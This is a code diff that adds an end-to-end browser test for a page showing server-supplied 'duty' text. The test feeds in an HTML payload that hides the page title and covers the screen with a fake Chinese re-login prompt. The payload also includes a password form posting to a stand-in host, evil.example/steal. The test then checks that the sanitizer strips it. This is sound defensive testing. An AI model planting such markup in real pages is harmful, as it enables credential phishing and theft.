@@ -251,6 +251,23 @@ test.describe('duty text', () => {
     await expect(shown.locator('a')).not.toHaveAttribute('href', /javascript:/)
   })
 
+  test('shows no form, input or style of the server text, so nothing asks for a password or covers the page', async ({
+    page,
+    sandbox,
+  }) => {
+    await storeSession(page, sandbox)
+    const content =
+      '<style>.page-title-bar{display:none}</style><p>职责说明</p>' +
+      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>' +
+      '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>登录</button></form>'
+    const app = new SharedPage(page)
+    await app.open(DUTY, { resp: JSON.stringify({ title: '职责', content }) })
+    const shown = app.top.getByTestId('duty-content')
+    await expect(shown.locator('p')).toHaveText('职责说明')
+    await expect(shown.locator('form, input, button, style, [style]')).toHaveCount(0)
+    await expect(app.title).toBeVisible()
+  })
+
   test('stays empty for a resp that is not JSON', async ({ page, sandbox }) => {
     await storeSession(page, sandbox)
     const app = new SharedPage(page)
